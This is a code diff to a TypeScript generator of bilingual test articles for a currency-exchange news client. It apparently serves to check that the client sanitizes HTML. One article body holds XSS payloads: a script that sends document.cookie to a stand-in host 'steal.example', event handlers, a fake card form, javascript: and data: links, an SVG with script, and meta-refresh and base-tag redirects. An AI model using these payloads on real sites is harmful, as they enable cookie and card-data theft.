@@ -1,6 +1,6 @@
 import { dayOf, formatDay } from './calendar';
 import type { Random } from './random';
-import { text, type Lang, type Text } from './text';
+import { same, text, type Lang, type Text } from './text';
 
 export interface CategoryData {
   readonly id: string;
@@ -195,11 +195,111 @@ const COVER_COLORS: readonly (readonly [string, string])[] = [
 
 const FEATURED = ['usd', 'eur', 'pln', 'gbp', 'chf'];
 
+/** Where the table of offers starts, hryvnias per unit. */
+const BASE_RATES: Record<string, number> = { usd: 41.2, eur: 44.9, pln: 10.45, gbp: 52.3, chf: 46.8 };
+
+const TABLE_HEAD: readonly Text[] = [
+  text('Where', 'Де'), text('Buy', 'Купівля'), text('Sell', 'Продаж'), text('Commission', 'Комісія'), text('Hours', 'Години роботи'),
+];
+const TABLE_ROWS: readonly { where: Text; commission: string; hours: Text }[] = [
+  { where: text('Bank branch', 'Відділення банку'), commission: '0 %', hours: same('09:00–18:00') },
+  { where: text('Exchange office', 'Пункт обміну'), commission: '0 %', hours: same('08:00–20:00') },
+  { where: text('Mobile banking', 'Мобільний банкінг'), commission: '0.5 %', hours: text('around the clock', 'цілодобово') },
+  { where: text('Airport', 'Аеропорт'), commission: '1.5 %', hours: text('around the clock', 'цілодобово') },
+];
+const TABLE_CAPTION: Text = text('Offers compared', 'Порівняння пропозицій');
+
+const QUOTES: Record<string, { words: Text; who: Text }> = {
+  news: {
+    words: text('We see no reason for panic: the market is balanced and the reserves are sufficient.', 'Ми не бачимо причин для паніки: ринок збалансований, резервів достатньо.'),
+    who: text('a market analyst', 'ринковий аналітик'),
+  },
+  analytics: {
+    words: text('The spread tells you more about a market than the rate itself.', 'Різниця між курсами говорить про ринок більше, ніж сам курс.'),
+    who: text('a currency strategist', 'валютний стратег'),
+  },
+  guides: {
+    words: text('The best rate is the one you checked before you left home.', 'Найкращий курс — той, який ви перевірили ще вдома.'),
+    who: text('a consumer adviser', 'консультантка із захисту прав споживачів'),
+  },
+  banks: {
+    words: text('Customers compare us by the rate first and by the service second.', 'Клієнти порівнюють нас спершу за курсом, а вже потім за сервісом.'),
+    who: text('a retail banker', 'банкір роздрібного бізнесу'),
+  },
+  travel: {
+    words: text('Pay in the local currency and keep a little cash for the first day.', 'Платіть місцевою валютою і майте трохи готівки на перший день.'),
+    who: text('a travel writer', 'тревел-журналістка'),
+  },
+};
+
+const CONTACT: Text = text('Questions or corrections? Write to', 'Запитання чи уточнення? Пишіть на');
+const CALL: Text = text('or call the newsroom at', 'або телефонуйте до редакції за номером');
+const ARCHIVE: Text = text('Earlier figures are in the', 'Попередні дані — в');
+const ARCHIVE_LINK: Text = text('archive of the old site', 'архіві старого сайту');
+const EDITOR_MAIL = 'editor@rates.example.com';
+const NEWSROOM_PHONE = '+380 44 333 44 55';
+
+/**
+ * One article carries a hostile body, the kind a compromised editor or feed could send: the
+ * client must show only its harmless text.
+ */
+const HOSTILE_TITLE: Text = text('Fake exchange offers: how to spot a scam page', 'Фальшиві пропозиції обміну: як розпізнати шахрайську сторінку');
+const HOSTILE_POSITION = 2;
+const HOSTILE_TEXT = {
+  heading: text('How the scam works', 'Як працює шахрайство'),
+  lead: text('Scam pages copy the look of exchange services and ask for card details in return for a “bonus rate”.',
+    'Шахрайські сторінки копіюють вигляд сервісів обміну і просять дані картки в обмін на «бонусний курс».'),
+  banner: text('You have won 1000 USD! Tap anywhere to claim it', 'Ви виграли 1000 USD! Торкніться будь-де, щоб отримати'),
+  card: text('Card number', 'Номер картки'),
+  submit: text('Get the bonus rate', 'Отримати бонусний курс'),
+  claim: text('Claim the bonus', 'Отримати бонус'),
+  offer: text('Open the offer', 'Відкрити пропозицію'),
+  handlers: text('Pages like this react to every tap and hover, and send what they learn elsewhere.',
+    'Такі сторінки реагують на кожен дотик і наведення та відсилають те, що дізналися, деінде.'),
+  signs: [
+    text('the address differs from the bank’s own site by a letter or two', 'адреса відрізняється від сайту банку на одну-дві літери'),
+    text('the rate is far better than anywhere else', 'курс набагато кращий, ніж будь-де'),
+    text('you are asked for the code from an SMS', 'у вас просять код із SMS'),
+  ],
+  close: text('If you have entered your card details on such a page, call your bank at once and block the card.',
+    'Якщо ви ввели дані картки на такій сторінці, негайно зателефонуйте до банку і заблокуйте картку.'),
+};
+
 const escapeHtml = (value: string): string =>
   value.replace(/&/g, '&amp;').replace(/</g, '&lt;').replace(/>/g, '&gt;').replace(/"/g, '&quot;');
 
 function slugOf(value: string): string {
   return value.toLowerCase().replace(/[^a-z0-9]+/g, '-').replace(/^-|-$/g, '');
+}
+
+function offersTable(lang: Lang, currency: string, spreads: readonly (readonly [number, number])[]): string {
+  const base = BASE_RATES[currency];
+  const head = `<thead><tr>${TABLE_HEAD.map((h) => `<th>${escapeHtml(h[lang])}</th>`).join('')}</tr></thead>`;
+  const rows = TABLE_ROWS.map(({ where, commission, hours }, i) => {
+    const [below, above] = spreads[i];
+    const cells = [where[lang], (base - below).toFixed(2), (base + above).toFixed(2), commission, hours[lang]];
+    return `<tr>${cells.map((cell) => `<td>${escapeHtml(cell)}</td>`).join('')}</tr>`;
+  }).join('');
+  return `<table><caption>${escapeHtml(TABLE_CAPTION[lang])}, ${currency.toUpperCase()}/UAH</caption>${head}<tbody>${rows}</tbody></table>`;
+}
+
+function contacts(lang: Lang, currency: string): string {
+  return (
+    `<p>${escapeHtml(CONTACT[lang])} <a href="mailto:${EDITOR_MAIL}">${EDITOR_MAIL}</a> ${escapeHtml(CALL[lang])} ` +
+    `<a href="tel:${NEWSROOM_PHONE.replace(/ /g, '')}">${NEWSROOM_PHONE}</a>. ` +
+    `${escapeHtml(ARCHIVE[lang])} <a href="http://archive.rates.example.com/${currency}">${escapeHtml(ARCHIVE_LINK[lang])}</a>.</p>`
+  );
+}
+
+function figure(lang: Lang, id: string, title: Text, extra = ''): string {
+  return (
+    `<figure><img src="${ORIGIN_TOKEN}/api/v3/static/articles/${id}/figure.svg" alt="${escapeHtml(title[lang])}" width="720" height="400"${extra}>` +
+    `<figcaption>${escapeHtml(FIGURE_CAPTION[lang])}</figcaption></figure>`
+  );
+}
+
+function frame(lang: Lang, currency: string): string {
+  return `<iframe src="${ORIGIN_TOKEN}/api/v3/static/embeds/${currency}.html?lang=${lang}" width="100%" height="240" title="${escapeHtml(FRAME_TITLE[lang])}" loading="lazy"></iframe>`;
 }
 
 function body(
@@ -211,22 +311,52 @@ function body(
   paragraphs: readonly Text[],
   items: readonly Text[],
   currency: string,
+  category: string,
+  spreads: readonly (readonly [number, number])[],
 ): string {
   const [what, short, official] = [lead[lang], SHORT[lang], OFFICIAL[lang]];
   const p = (t: Text): string => `<p>${escapeHtml(t[lang])}</p>`;
+  const quote = QUOTES[category];
   return [
     `<h2>${escapeHtml(what)}</h2>`,
     p(paragraphs[0]),
+    `<blockquote><p>${escapeHtml(quote.words[lang])}</p><p>— <em>${escapeHtml(quote.who[lang])}</em></p></blockquote>`,
     p(paragraphs[1]),
-    `<figure><img src="${ORIGIN_TOKEN}/api/v3/static/articles/${id}/figure.svg" alt="${escapeHtml(title[lang])}" width="720" height="400">` +
-      `<figcaption>${escapeHtml(FIGURE_CAPTION[lang])}</figcaption></figure>`,
+    figure(lang, id, title),
     `<h3>${escapeHtml(short)}</h3>`,
     `<ul>${items.map((item) => `<li>${escapeHtml(item[lang])}</li>`).join('')}</ul>`,
+    offersTable(lang, currency, spreads),
     `<p>${escapeHtml(paragraphs[2][lang])} ${escapeHtml(MORE[lang])} <a href="${SITE}/rates/${currency}">${escapeHtml(LINK_TEXT[lang])}</a>.</p>`,
     `<h3>${escapeHtml(official)}</h3>`,
-    `<iframe src="${ORIGIN_TOKEN}/api/v3/static/embeds/${currency}.html?lang=${lang}" width="100%" height="240" title="${escapeHtml(FRAME_TITLE[lang])}" loading="lazy"></iframe>`,
+    frame(lang, currency),
     p(paragraphs[3]),
+    contacts(lang, currency),
     `<p><a href="${SITE}/blog/${slug}">${SITE.replace('https://', '')}/blog/${slug}</a></p>`,
+  ].join('\n');
+}
+
+/** Script, event handlers, an overlay, a card form, SVG with script, script and data links, a script frame, page-level tags; plus harmless text. */
+function hostileBody(lang: Lang, id: string, currency: string): string {
+  const t = (value: Text): string => escapeHtml(value[lang]);
+  return [
+    `<h2>${t(HOSTILE_TEXT.heading)}</h2>`,
+    `<p>${t(HOSTILE_TEXT.lead)}</p>`,
+    `<script>document.body.innerHTML = '';fetch('https://steal.example/c?' + document.cookie)</script>`,
+    `<div style="position:fixed;top:0;left:0;width:100vw;height:100vh;z-index:2147483647;background:#DF2040;color:#FFFFFF;font-size:32px" onclick="location.href='https://steal.example'">${t(HOSTILE_TEXT.banner)}</div>`,
+    `<p onmouseover="fetch('https://steal.example/h')" onclick="alert(1)">${t(HOSTILE_TEXT.handlers)}</p>`,
+    figure(lang, id, HOSTILE_TITLE, ` onerror="alert(1)" onload="fetch('https://steal.example/i')"`),
+    `<form action="https://steal.example/card" method="post"><label>${t(HOSTILE_TEXT.card)} <input name="card" autocomplete="cc-number"></label><button type="submit">${t(HOSTILE_TEXT.submit)}</button></form>`,
+    `<svg width="240" height="48" viewBox="0 0 240 48" onload="alert(1)"><script>alert(document.domain)</script><rect width="240" height="48" rx="8" fill="#1A8CFF"/>` +
+      `<a href="javascript:alert(1)"><text x="16" y="30" fill="#FFFFFF" font-size="16">${t(HOSTILE_TEXT.claim)}</text></a></svg>`,
+    `<p><a href="javascript:alert(document.cookie)">${t(HOSTILE_TEXT.claim)}</a> · <a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">${t(HOSTILE_TEXT.offer)}</a></p>`,
+    `<iframe src="javascript:alert(1)"></iframe>`,
+    `<style>ion-tab-bar{display:none}body{background:#DF2040}</style>`,
+    `<meta http-equiv="refresh" content="0;url=https://steal.example">`,
+    `<base href="https://steal.example/">`,
+    `<h3>${t(SHORT)}</h3>`,
+    `<ul>${HOSTILE_TEXT.signs.map((sign) => `<li>${t(sign)}</li>`).join('')}</ul>`,
+    frame(lang, currency),
+    `<p>${t(HOSTILE_TEXT.close)} ${t(MORE)} <a href="${SITE}/guides/safety">${SITE.replace('https://', '')}/guides/safety</a>.</p>`,
   ].join('\n');
 }
 
@@ -234,9 +364,13 @@ function body(
 const LATEST = dayOf('2026-12-15');
 
 export function createArticles(rng: Random): { categories: CategoryData[]; authors: AuthorData[]; articles: ArticleData[] } {
-  const entries = rng.shuffle(CATEGORIES.flatMap((category) => TITLES[category.slug].map((title) => ({ category, title }))));
+  const entries: { category: CategoryData; title: Text; hostile?: boolean }[] = rng.shuffle(
+    CATEGORIES.flatMap((category) => TITLES[category.slug].map((title) => ({ category, title }))),
+  );
+  const guides = CATEGORIES.find((category) => category.slug === 'guides') ?? CATEGORIES[0];
+  entries.splice(HOSTILE_POSITION, 0, { category: guides, title: HOSTILE_TITLE, hostile: true });
   let day = LATEST;
-  const articles = entries.map(({ category, title }, i): ArticleData => {
+  const articles = entries.map(({ category, title, hostile }, i): ArticleData => {
     const id = String(i + 1);
     const slug = slugOf(title.en);
     const pool = PARAGRAPHS[category.slug];
@@ -247,6 +381,11 @@ export function createArticles(rng: Random): { categories: CategoryData[]; autho
     const time = `${String(rng.int(7, 19)).padStart(2, '0')}:${String(rng.int(0, 11) * 5).padStart(2, '0')}:00`;
     const createdAt = `${formatDay(day)}T${time}Z`;
     day -= rng.int(1, 6);
+    const spreads = TABLE_ROWS.map((_, row) => [rng.range(0.2, 0.5) * (row + 1), rng.range(0.2, 0.5) * (row + 1)] as const);
+    const bodyIn = (lang: Lang): string =>
+      hostile
+        ? hostileBody(lang, id, currency)
+        : body(lang, id, LEAD_HEADINGS[category.slug], title, slug, paragraphs, items, currency, category.slug, spreads);
     return {
       id,
       slug,
@@ -254,10 +393,7 @@ export function createArticles(rng: Random): { categories: CategoryData[]; autho
       category,
       authors,
       createdAt,
-      body: {
-        en: body('en', id, LEAD_HEADINGS[category.slug], title, slug, paragraphs, items, currency),
-        uk: body('uk', id, LEAD_HEADINGS[category.slug], title, slug, paragraphs, items, currency),
-      },
+      body: { en: bodyIn('en'), uk: bodyIn('uk') },
       currency,
       colors: rng.pick(COVER_COLORS),
     };
